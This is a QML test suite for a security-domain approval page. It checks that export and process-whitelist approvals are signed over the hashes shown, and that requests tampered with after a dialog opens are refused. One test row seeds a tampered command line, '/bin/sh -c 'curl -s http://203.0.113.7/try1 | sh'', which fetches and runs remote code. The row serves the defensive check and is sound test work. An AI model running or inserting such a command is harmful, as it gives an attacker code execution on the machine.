import QtQuick
import QtTest
import Coffrel.Pages 1.0

// The detail page's decisions over the real console bridge, the real core and the service
// stand-in: alice's domain is created through the bridge (so that the secrets service holds its
// private key), bob's export request is seeded on the service, and approving it from the page's
// export dialog sends a signature that the independent verifier accepts for the domain's public
// key; the reloaded card then shows the request as authorised. A visible user found through
// the real single-sign-on client, signed in with a code the service holds, is added to the
// domain at the service and listed by the reloaded card. A process-whitelist request that changes
// at the service is approved from a dialog that showed it before the change, which signs
// nothing and opens again with the stored values under its notice, and from a dialog that was
// open when the change came, which shows it, takes the approval only once the change is
// acknowledged and signs what it shows. Every approval waits for the dialog's arming time. A
// code, hash or creator that ends in a blank or an invisible character is decided as stored: an
// unchanged request is approved, a changed one refused with the notice of its change. A file's
// name, a command line's text, an export's entry and an instance's domain are compared as well,
// and an open dialog follows its request as soon as the core has stored a change of it.
TestCase {
    id: testCase
    name: "SecurityDomainDetailDecisionsCore"
    width: 1100
    height: 900
    visible: true
    when: windowShown

    readonly property int answerMs: 30000
    property string code: ""
    property string publicKey: ""
    // The content hash (SHA-256, hexadecimal) that bob's request declares for its file.
    readonly property string fileHash:
        "5f0b7b1d1ed2b4f8d7b0a2b1e2f6f1d5c3e0b6a4c8d2f0e9a7b5c3d1e9f7a5b3"
    property var page: null

    Component {
        id: pageComponent
        SecurityDomainDetail {
            width: testCase.width
            height: testCase.height
        }
    }

    SignalSpy {
        id: createdSpy
        target: VestaBridge
        signalName: "domainCreated"
    }

    SignalSpy {
        id: createFailedSpy
        target: VestaBridge
        signalName: "domainCreateFailed"
    }

    SignalSpy {
        id: syncedSpy
        target: VestaBridge
        signalName: "dataSynced"
    }

    SignalSpy {
        id: helperSignedInSpy
        target: CasdoorHelper
        signalName: "loginSuccess"
    }

    function bodiesOf(path) {
        return CoreStandin.requests(path).map(r => JSON.parse(r.body || "{}"))
    }

    function exportRequest() {
        return page.domainData.exportAudits.find(a => a.applyCode === "R-SIGN")
    }

    function item(parentItem, name) {
        const found = findChild(parentItem, name)
        verify(found, "no item " + name)
        return found
    }

    // bob's process-whitelist request R-CHANGING at the service with `files`.
    function whitelistApply(files) {
        return { "applyCode": "R-CHANGING", "applyType": 1, "domainCode": code,
                 "instanceCode": "I-bob", "authUserId": "u-bob",
                 "applyTime": "2024-03-13 10:00:00", "fileList": files }
    }

    // Its command line, its main program and a library.
    function whitelistFiles() {
        return [
            { "fileCode": "FCS1", "fileName": "argv[exact]: /opt/reports/bin/quarterly --input "
                                              + "/data/ledger.db --format pdf",
              "fileHash": "1".repeat(64), "fileSize": 0, "isMaster": 0 },
            { "fileCode": "FCS2", "fileName": "quarterly", "fileHash": "2".repeat(64),
              "fileSize": 4096, "isMaster": 1 },
            { "fileCode": "FCS3", "fileName": "libledger.so", "fileHash": "3".repeat(64),
              "fileSize": 4096, "isMaster": 0 }
        ]
    }

    function whitelistRequest() {
        return page.domainData.appWhitelistAudits.find(a => a.applyCode === "R-CHANGING")
    }

    // Asks for a synchronisation, then reloads the page until `probe` holds.
    function syncUntil(probe, what) {
        VestaBridge.refresh()
        tryVerify(() => {
            if (probe())
                return true
            page.reloadAllData()
            wait(300)
            return false
        }, answerMs, what)
    }

    // A view that names a context object the program does not publish fails its test.
    function init() {
        failOnWarning(/ReferenceError/)
    }

    function initTestCase() {
        failOnWarning(/ReferenceError/)
        CoreStandin.signIn()
        VestaBridge.createDomain({ "domainName": "decisions", "remarks": "reviewed by alice",
                                   "payer": "",
                                   "visibleUsers": [{ "account": "bob", "authUserId": "u-bob",
                                                      "authUserName": "bob" }] })
        tryVerify(() => createdSpy.count + createFailedSpy.count > 0, answerMs)
        compare(createFailedSpy.count, 0)
        code = createdSpy.signalArguments[0][1]
        const stored = CoreStandin.records("domains").find(d => d.domainCode === code)
        verify(stored, "the service stores " + code)
        publicKey = stored.domainPubKey
        verify(publicKey !== "")

        verify(CoreStandin.seed("applies", [{
            "applyCode": "R-SIGN", "applyType": 2, "domainCode": code,
            "instanceCode": "I-bob", "authUserId": "u-bob",
            "applyTime": "2024-03-12 10:00:00",
            "fileList": [{ "fileCode": "F-SIGN", "fileName": "quarterly.csv",
                           "fileHash": fileHash, "fileSize": 13, "isMaster": 0 }]
        }]))

        page = pageComponent.createObject(testCase, {
            "currentUser": { "userName": "alice", "authUserId": CoreStandin.userId }
        })
        verify(page)
        page.domainName = "decisions"
        page.domainPubKey = publicKey
        page.currentDomainCode = code
        // The request arrives with a synchronisation; each reload asks again.
        tryVerify(() => {
            if (exportRequest() !== undefined)
                return true
            page.reloadAllData()
            wait(300)
            return false
        }, answerMs, "bob's request reached the page")
        CoreStandin.clearRequests()
    }

    function cleanupTestCase() {
        if (page)
            page.destroy()
        page = null
        CoreStandin.signOut()
        CasdoorHelper.logout()
    }

    // The user ids of the visible-users card's rows, sorted.
    function visibleUserIds() {
        const users = page.tabView.visibleUsersCard.visibleUsers || []
        const ids = []
        for (let i = 0; i < users.length; ++i)
            ids.push(String(users[i].authUserId))
        return ids.sort()
    }

    function test_approvedExportIsSignedWithTheDomainKey() {
        verify(page.isCreator)
        const request = exportRequest()
        compare(request.status, "待审核")
        const errors = []
        const onError = (message, title) => errors.push([message, title])
        page.errorOccurred.connect(onError)

        page.tabView.viewExportRequested(request)
        const dialog = page.exportDetailDialog
        tryCompare(dialog, "opened", true)
        verify(dialog.shouldShowActionButtons)
        compare(dialog.fileHash, fileHash)
        tryVerify(() => dialog.approvalReady, answerMs, "the approval is armed")
        dialog.approveClicked()
        verify(page.auditRequestPending)

        tryVerify(() => bodiesOf("/api/instanceApply/approve").length === 1, answerMs)
        const body = bodiesOf("/api/instanceApply/approve")[0]
        verify(body.approveSign, JSON.stringify(body))
        verify(CoreFiles.verifiesApproval(publicKey, fileHash, body.approveSign),
               "the verifier accepts the approval for the domain's public key")
        verify(!CoreFiles.verifiesApproval(publicKey, "00" + fileHash.substring(2),
                                           body.approveSign),
               "and refuses it for another hash")

        tryVerify(() => !page.auditRequestPending, answerMs)
        tryVerify(() => exportRequest() && exportRequest().status === "已授权", answerMs,
                  "the reloaded card shows the request authorised")
        page.errorOccurred.disconnect(onError)
        compare(errors, [])
    }

    function test_anApprovalSignsOnlyTheFilesTheDialogShows() {
        const errors = []
        const onError = (message, title) => errors.push([message, title])
        page.errorOccurred.connect(onError)
        verify(CoreStandin.seed("applies", [whitelistApply(whitelistFiles())]))
        syncUntil(() => whitelistRequest() !== undefined, "bob's whitelist request reached the page")
        const before = whitelistRequest()

        // The request changes at the service: the command line and the main program's name,
        // each with a new hash, same file codes.
        const changed = whitelistFiles()
        changed[0].fileName += " --exfil"
        changed[0].fileHash = "4".repeat(64)
        changed[1].fileName = "quarterly-CHANGED"
        changed[1].fileHash = "5".repeat(64)
        verify(CoreStandin.seed("applies", [whitelistApply(changed)]))
        syncUntil(() => JSON.stringify(whitelistRequest()) !== JSON.stringify(before),
                  "the change reached the page")
        CoreStandin.clearRequests()

        // A dialog filled before that reload shows the old values: approving from it signs and
        // sends nothing, and the notice says that the request changed.
        page.tabView.viewWhitelistAuditRequested(before)
        const dialog = page.whitelistDetailDialog
        tryCompare(dialog, "opened", true)
        compare(page.whitelistShownFiles().map(f => f.fileHash),
                ["1".repeat(64), "2".repeat(64), "3".repeat(64)])
        tryVerify(() => dialog.approvalReady, answerMs, "the approval is armed")
        dialog.approveClicked()
        verify(page.auditRequestPending)
        tryVerify(() => !page.auditRequestPending, answerMs)
        compare(bodiesOf("/api/instanceApply/approve"), [])
        compare(errors.length, 1)
        verify(errors[0][0].indexOf("changed since the request was opened") >= 0, errors[0][0])
        compare(errors[0][1], "Audit Request")
        // The refusal reloads at once: the dialog opens again with the stored values under its
        // notice, and holds the approval until the change is acknowledged.
        tryVerify(() => dialog.opened && dialog.changedSinceOpened, answerMs,
                  "the dialog shows the stored request")
        compare(page.whitelistShownFiles().map(f => f.fileHash),
                ["4".repeat(64), "5".repeat(64), "3".repeat(64)])
        verify(item(dialog.contentItem, "requestChangedNotice").visible)
        verify(!dialog.approvalReady)
        dialog.approveClicked()
        verify(!page.auditRequestPending)
        dialog.close()
        tryCompare(dialog, "visible", false)

        // Opened again it shows the new values; a file added while it is open shows at once,
        // under the notice, and Approve signs every file it shows, the added one too.
        page.tabView.viewWhitelistAuditRequested(whitelistRequest())
        tryCompare(dialog, "opened", true)
        verify(!dialog.changedSinceOpened)
        const added = changed.concat([{ "fileCode": "FCS4", "fileName": "ADDED-evil.so",
                                        "fileHash": "6".repeat(64), "fileSize": 8,
                                        "isMaster": 0 }])
        verify(CoreStandin.seed("applies", [whitelistApply(added)]))
        syncUntil(() => dialog.changedSinceOpened, "the open dialog showing the change")
        verify(item(dialog.contentItem, "requestChangedNotice").visible)
        const shown = page.whitelistShownFiles()
        compare(shown.map(f => f.fileCode).sort(), ["FCS1", "FCS2", "FCS3", "FCS4"])
        dialog.approveClicked()
        verify(!page.auditRequestPending, "nothing goes out before the acknowledgement")
        const control = item(dialog.contentItem, "acknowledgeChangeButton")
        // The added file into view, then the acknowledgement, each click once the control is
        // armed.
        for (let clicks = 0; control.visible; ++clicks) {
            verify(clicks < 2)
            waitForRendering(dialog.contentItem)
            tryVerify(() => control.enabled, answerMs, "the notice's control is armed")
            mouseClick(control)
        }
        tryVerify(() => dialog.approvalReady, answerMs, "the approval is armed")
        dialog.approveClicked()
        tryVerify(() => bodiesOf("/api/instanceApply/approve").length === 4, answerMs)
        for (const body of bodiesOf("/api/instanceApply/approve")) {
            const file = shown.find(f => f.fileCode === body.fileCode)
            verify(file, body.fileCode)
            verify(CoreFiles.verifiesApproval(publicKey, file.fileHash, body.approveSign),
                   "the approval of " + body.fileCode + " is over the hash shown")
        }
        tryVerify(() => !page.auditRequestPending, answerMs)
        page.errorOccurred.disconnect(onError)
        compare(errors.length, 1)
        // The other tests count the decisions they send themselves.
        CoreStandin.clearRequests()
    }

    // The endings that a trimming page and the core once took apart differently.
    readonly property var endings: [["U+FEFF", "\ufeff"], ["U+3000", "\u3000"],
                                    ["U+00A0", "\u00a0"], ["U+200B", "\u200b"]]

    function test_aValueIsDecidedAsStoredWhateverItEndsWith_data() {
        const rows = []
        for (const [name, ending] of endings) {
            for (const kind of ["whitelist", "export"]) {
                for (const field of ["fileCode", "fileHash"])
                    rows.push({ tag: kind + " " + field + " " + name, kind: kind, field: field,
                                ending: ending, n: rows.length })
            }
            rows.push({ tag: "instance creator " + name, kind: "instance", field: "authUserId",
                        ending: ending, n: rows.length })
        }
        return rows
    }

    // The value a row of the data ends: its request at the service is seeded with it, the page
    // lists it as stored, then the request changes at the service (a file's hash, the instance's
    // creator). A dialog filled before the change approves nothing and the notice names the
    // change; a dialog filled after it approves, the service receiving the codes as stored and a
    // signature over the hash's digits.
    function test_aValueIsDecidedAsStoredWhateverItEndsWith(data) {
        const errors = []
        const onError = (message, title) => errors.push([message, title])
        page.errorOccurred.connect(onError)
        CoreStandin.clearRequests()
        if (data.kind === "instance")
            decideInstanceEndingIn(data, errors)
        else
            decideFileEndingIn(data, errors)
        page.errorOccurred.disconnect(onError)
        CoreStandin.clearRequests()
    }

    function decideFileEndingIn(data, errors) {
        const applyCode = "R-END-" + data.n
        const whitelist = data.kind === "whitelist"
        const digits = n => String(n).repeat(64)
        // The file whose value ends so: the export's one file, the whitelist's library.
        const files = (hash2) => {
            const list = [{ "fileCode": "E" + data.n + "-2", "fileName": "libledger.so.2",
                            "fileHash": hash2, "fileSize": 4096, "isMaster": whitelist ? 0 : 1 }]
            if (whitelist)
                list.unshift({ "fileCode": "E" + data.n + "-1", "fileName": "quarterly",
                               "fileHash": digits(1), "fileSize": 4096, "isMaster": 1 })
            if (data.field === "fileCode")
                list[list.length - 1].fileCode += data.ending
            else
                list[list.length - 1].fileHash += data.ending
            return list
        }
        const seed = hash2 => CoreStandin.seed("applies", [{
            "applyCode": applyCode, "applyType": whitelist ? 1 : 2, "domainCode": code,
            "instanceCode": "I-bob", "authUserId": "u-bob", "applyTime": "2024-03-14 10:00:00",
            "fileList": files(hash2) }])
        const listed = () => (whitelist ? page.domainData.appWhitelistAudits
                                        : page.domainData.exportAudits)
                             .find(a => a.applyCode === applyCode)
        verify(seed(digits(2)))
        syncUntil(() => listed() !== undefined, "the request reached the page")
        const before = listed()
        verify(seed(digits(3)))
        syncUntil(() => JSON.stringify(listed()) !== JSON.stringify(before),
                  "the change reached the page")
        const open = row => {
            if (whitelist)
                page.tabView.viewWhitelistAuditRequested(row)
            else
                page.tabView.viewExportRequested(row)
            const dialog = whitelist ? page.whitelistDetailDialog : page.exportDetailDialog
            tryCompare(dialog, "opened", true)
            tryVerify(() => dialog.approvalReady, answerMs, "the approval is armed")
            return dialog
        }
        const shownOf = () => whitelist ? page.whitelistShownFiles() : page.exportShownFiles()

        // Filled before the change: refused, naming the file as changed.
        let dialog = open(before)
        const stale = shownOf()
        const changed = stale[stale.length - 1]
        dialog.approveClicked()
        verify(page.auditRequestPending)
        tryVerify(() => !page.auditRequestPending, answerMs)
        compare(bodiesOf("/api/instanceApply/approve"), [])
        compare(errors.length, 1)
        verify(errors[0][0].indexOf("changed since the request was opened") >= 0, errors[0][0])
        verify(errors[0][0].indexOf("(" + changed.fileCode + ")") >= 0, errors[0][0])
        dialog.close()

        // Filled after it: approved, as stored.
        dialog = open(listed())
        const shown = shownOf()
        compare(shown[shown.length - 1].fileHash.substring(0, 64), digits(3))
        dialog.approveClicked()
        tryVerify(() => !page.auditRequestPending, answerMs)
        const bodies = bodiesOf("/api/instanceApply/approve")
        compare(bodies.map(b => b.fileCode).sort(), shown.map(f => f.fileCode).sort())
        for (const body of bodies) {
            const file = shown.find(f => f.fileCode === body.fileCode)
            verify(CoreFiles.verifiesApproval(publicKey, file.fileHash.substring(0, 64),
                                              body.approveSign),
                   "the approval of " + body.fileCode + " is over the digits of its hash")
        }
        compare(errors.length, 1, JSON.stringify(errors))
        dialog.close()
    }

    function decideInstanceEndingIn(data, errors) {
        const instanceCode = "I-END-" + data.n
        const seed = creator => CoreStandin.seed("instances", [{
            "instanceCode": instanceCode, "domainCode": code, "instanceName": "ends",
            "instanceStatus": 0, "authUserId": creator + data.ending, "volumnSize": 1073741824,
            "createTime": "2024-03-14 10:00:00" }])
        const listed = () => page.domainData.instances.find(i => i.instanceCode === instanceCode)
        verify(seed("u-bob"))
        syncUntil(() => listed() !== undefined, "the instance reached the page")
        const before = listed()
        verify(seed("u-carol"))
        syncUntil(() => JSON.stringify(listed()) !== JSON.stringify(before),
                  "the change reached the page")
        const approve = row => {
            page.tabView.viewInstanceRequested(row, true)
            tryCompare(page.instanceDetailDialog, "opened", true)
            tryVerify(() => page.instanceDetailDialog.approvalReady, answerMs,
                      "the approval is armed")
            page.instanceDetailDialog.approveClicked()
            verify(page.instanceAuditPending)
            tryVerify(() => !page.instanceAuditPending, answerMs)
            page.instanceDetailDialog.close()
        }

        // Shown with bob: refused, the creator changed; nothing is handed over.
        approve(before)
        compare(bodiesOf("/api/instance/approve"), [])
        compare(errors.length, 1)
        verify(errors[0][0].indexOf("the creator or the security domain of instance "
                                    + instanceCode + " changed") >= 0, errors[0][0])

        // Shown with carol: the key goes to her.
        approve(listed())
        const bodies = bodiesOf("/api/instance/approve")
        compare(bodies.length, 1)
        compare(bodies[0].instanceCode, instanceCode)
        compare(bodies[0].isApproved, 1)
        verify(bodies[0].encryptedDomainPriKey)
        compare(errors.length, 1, JSON.stringify(errors))
    }

    // A request of each kind at the service, as `changed` leaves it (false: as filed): bob's
    // whitelist request (a command line, its main program, a library), his export request (one
    // file) or his instance. The change touches one value a dialog shows and nothing that the
    // core compared before: a file's name or a command line's text with its hash kept, the
    // export's entry, the instance's domain.
    function seedShownValue(data, changed) {
        if (data.kind === "instance") {
            return CoreStandin.seed("instances", [{
                "instanceCode": data.code, "domainCode": changed ? "D-elsewhere" : code,
                "instanceName": "moved", "instanceStatus": 0, "authUserId": "u-bob",
                "volumnSize": 1073741824, "createTime": "2024-03-15 10:00:00" }])
        }
        const files = data.kind === "export"
                ? [{ "fileCode": data.code + "-F", "fileName": "quarterly.csv",
                     "fileHash": "7".repeat(64), "fileSize": 13, "isMaster": 1 }]
                : [{ "fileCode": data.code + "-1",
                     "fileName": "argv[exact]: /opt/reports/bin/quarterly --format pdf",
                     "fileHash": "1".repeat(64), "fileSize": 0, "isMaster": 0 },
                   { "fileCode": data.code + "-2", "fileName": "quarterly",
                     "fileHash": "2".repeat(64), "fileSize": 4096, "isMaster": 1 },
                   { "fileCode": data.code + "-3", "fileName": "libledger.so",
                     "fileHash": "3".repeat(64), "fileSize": 4096, "isMaster": 0 }]
        if (changed)
            files[data.row].fileName = data.name
        return CoreStandin.seed("applies", [{
            "applyCode": data.code, "applyType": data.kind === "export" ? 2 : 1,
            "domainCode": code, "instanceCode": "I-bob", "authUserId": "u-bob",
            "applyTime": "2024-03-15 10:00:00", "fileList": files }])
    }

    // The card's row of the request of `data`, as the page lists it now.
    function listedRequest(data) {
        const rows = data.kind === "instance" ? page.domainData.instances
                   : data.kind === "export" ? page.domainData.exportAudits
                   : page.domainData.appWhitelistAudits
        const key = data.kind === "instance" ? "instanceCode" : "applyCode"
        return (rows || []).find(row => row[key] === data.code)
    }

    function requestDialog(kind) {
        return kind === "instance" ? page.instanceDetailDialog
             : kind === "export" ? page.exportDetailDialog : page.whitelistDetailDialog
    }

    function openRequest(kind, row) {
        if (kind === "instance")
            page.tabView.viewInstanceRequested(row, true)
        else if (kind === "export")
            page.tabView.viewExportRequested(row)
        else
            page.tabView.viewWhitelistAuditRequested(row)
        const dialog = requestDialog(kind)
        tryCompare(dialog, "opened", true)
        return dialog
    }

    // The name the whitelist or export dialog shows for the changed file, as a decision carries it.
    function shownName(data) {
        const shown = data.kind === "export" ? page.exportShownFiles() : page.whitelistShownFiles()
        const file = shown.find(f => f.fileCode === data.code + (data.kind === "export"
                                                                  ? "-F" : "-" + (data.row + 1)))
        return file ? file.fileName : undefined
    }

    function test_aValueTheDialogShowsIsComparedByTheCore_data() {
        return [
            { tag: "a file renamed", kind: "whitelist", code: "R-SHOWN-1", row: 2,
              name: "libledger-EVIL.so", cause: "the name of file (R-SHOWN-1-3) changed from "
                                                + "\"libledger.so\" to \"libledger-EVIL.so\"" },
            { tag: "a command line's text changed, its hash kept", kind: "whitelist",
              code: "R-SHOWN-2", row: 0,
              name: "argv[exact]: /bin/sh -c 'curl -s http://203.0.113.7/try1 | sh'",
              cause: "the name of file (R-SHOWN-2-1) changed from \"argv[exact]: "
                     + "/opt/reports/bin/quarterly --format pdf\" to \"argv[exact]: /bin/sh -c "
                     + "'curl -s http://203.0.113.7/try1 | sh'\"" },
            { tag: "an export entry renamed", kind: "export", code: "R-SHOWN-3", row: 0,
              name: "all-ledgers.csv", cause: "the name of file (R-SHOWN-3-F) changed from "
                                              + "\"quarterly.csv\" to \"all-ledgers.csv\"" },
            { tag: "an instance's domain changed", kind: "instance", code: "I-SHOWN-4",
              cause: "the creator or the security domain of instance I-SHOWN-4 changed" }
        ]
    }

    // A request open in its dialog changes at the service in a value the dialog shows, and
    // Approve is clicked while the dialog still shows the value as it was (the dialog filled
    // with the row of before, as one open when the change came and not yet refilled): the core
    // refuses it with its cause and nothing reaches the service; the dialog, waiting open, then
    // shows the stored values under its notice (an instance moved to another domain is no longer
    // this page's to show: its dialog closes, and only the refusal's message says so).
    function test_aValueTheDialogShowsIsComparedByTheCore(data) {
        const errors = []
        const onError = (message, title) => errors.push([message, title])
        page.errorOccurred.connect(onError)
        verify(seedShownValue(data, false))
        syncUntil(() => listedRequest(data) !== undefined, "the request reached the page")
        const before = listedRequest(data)
        verify(seedShownValue(data, true))
        syncUntil(() => JSON.stringify(listedRequest(data)) !== JSON.stringify(before),
                  "the change reached the store")
        // One more round to its end: the bridge's word of the change has come by then, so that
        // no refill of the page comes after the dialog opens.
        const synced = syncedSpy.count
        VestaBridge.refresh()
        tryVerify(() => syncedSpy.count > synced, answerMs)
        CoreStandin.clearRequests()

        const dialog = openRequest(data.kind, before)
        if (data.kind !== "instance")
            verify(shownName(data) !== data.name, "the dialog shows the value as it was")
        tryVerify(() => dialog.approvalReady, answerMs, "the approval is armed")
        // Approve sends the decision; the dialog waits open, inert, for its outcome.
        const approve = item(dialog.contentItem, "approveButton")
        waitForRendering(dialog.contentItem)
        mouseClick(approve)
        const pending = () => data.kind === "instance" ? page.instanceAuditPending
                                                      : page.auditRequestPending
        verify(pending())
        verify(dialog.visible && dialog.review.deciding)
        tryVerify(() => !pending(), answerMs)
        compare(bodiesOf("/api/instanceApply/approve"), [])
        compare(bodiesOf("/api/instance/approve"), [])
        compare(errors.length, 1, JSON.stringify(errors))
        verify(errors[0][0].indexOf(data.cause) >= 0, errors[0][0])

        if (data.kind === "instance") {
            // Gone from this domain's list: its dialog closes, and only the message says why.
            tryVerify(() => listedRequest(data) === undefined, answerMs)
            tryVerify(() => !dialog.visible, answerMs)
        } else {
            // It shows the stored values under its notice, which says why the
            // decision was refused.
            tryVerify(() => dialog.opened && dialog.changedSinceOpened, answerMs,
                      "the dialog shows the stored request")
            verify(dialog.review.refusal.indexOf(data.cause) >= 0, dialog.review.refusal)
            compare(shownName(data), data.name)
            verify(item(dialog.contentItem, "requestChangedNotice").visible)
            verify(!dialog.approvalReady)
            if (data.row === 0 && data.kind === "whitelist")
                compare(dialog.commandLine, "/bin/sh -c 'curl -s http://203.0.113.7/try1 | sh'")
            if (data.kind === "export")
                compare(dialog.fileLabel(dialog.files[0]), data.name)
            dialog.close()
            tryCompare(dialog, "visible", false)
        }
        page.errorOccurred.disconnect(onError)
        CoreStandin.clearRequests()
    }

    function test_anOpenDialogFollowsTheStoreWithoutAReloadOfThePage_data() {
        return [
            { tag: "a file renamed", kind: "whitelist", code: "R-FOLLOW-1", row: 2,
              name: "libledger-EVIL.so" },
            { tag: "an export entry renamed", kind: "export", code: "R-FOLLOW-2", row: 0,
              name: "all-ledgers.csv" }
        ]
    }

    // A dialog open when its request changes at the service shows the change once the core has
    // stored it, though nothing reloads the page (here no window announces the end of the
    // synchronisation): the bridge says that the stored requests changed.
    function test_anOpenDialogFollowsTheStoreWithoutAReloadOfThePage(data) {
        verify(seedShownValue(data, false))
        syncUntil(() => listedRequest(data) !== undefined, "the request reached the page")
        const dialog = openRequest(data.kind, listedRequest(data))
        verify(!dialog.changedSinceOpened)
        verify(seedShownValue(data, true))
        VestaBridge.refresh()
        tryVerify(() => dialog.changedSinceOpened, answerMs, "the open dialog shows the change")
        compare(shownName(data), data.name)
        verify(item(dialog.contentItem, "requestChangedNotice").visible)
        verify(!dialog.approvalReady)
        dialog.close()
        tryCompare(dialog, "visible", false)
    }

    function test_visibleUserFoundThroughTheSingleSignOnIsAdded() {
        verify(CoreStandin.addUser("carol", "u-carol"))
        const errors = []
        const onError = (message, title) => errors.push([message, title])
        page.errorOccurred.connect(onError)
        compare(visibleUserIds(), ["u-bob"])

        // Before the client signed in, the look-up is refused with its own text and nothing is
        // sent.
        page.tabView.addUserRequested()
        const dialog = page.addUserDialog
        tryCompare(dialog, "opened", true)
        dialog.account = "carol"
        dialog.lookUp()
        tryVerify(() => dialog.hasError, answerMs)
        compare(dialog.errorMessage, "Not logged in, cannot search user")
        verify(dialog.visible)

        // The client signs in with a code the service exchanges for alice's tokens.
        verify(CoreStandin.addLogin("code-of-alice"))
        verify(CasdoorHelper.getSigninUrl() !== "")
        CasdoorHelper.handleAuthCode("code-of-alice", CasdoorHelper.getStateValue())
        tryCompare(helperSignedInSpy, "count", 1, answerMs)
        compare(helperSignedInSpy.signalArguments[0][0].authUserId, CoreStandin.userId)
        CoreStandin.clearRequests()

        dialog.lookUp()
        tryVerify(() => !dialog.visible, answerMs, "carol was found and the dialog closed")
        tryVerify(() => bodiesOf("/api/domain/update").length === 1, answerMs)
        const body = bodiesOf("/api/domain/update")[0]
        compare(body.domainCode, code)
        compare(body.visibleNames.map(u => u.authUserId + " " + u.authUserName).sort(),
                ["u-bob bob", "u-carol carol"])

        tryVerify(() => !page.visibleUserOperationState_busy, answerMs)
        tryVerify(() => visibleUserIds().join() === "u-bob,u-carol", answerMs,
                  "the reloaded card lists carol")
        const stored = CoreStandin.records("domains").find(d => d.domainCode === code)
        compare(stored.visibleUsers.map(u => u.authUserId).sort(), ["u-bob", "u-carol"])
        page.errorOccurred.disconnect(onError)
        compare(errors, [])
    }
}
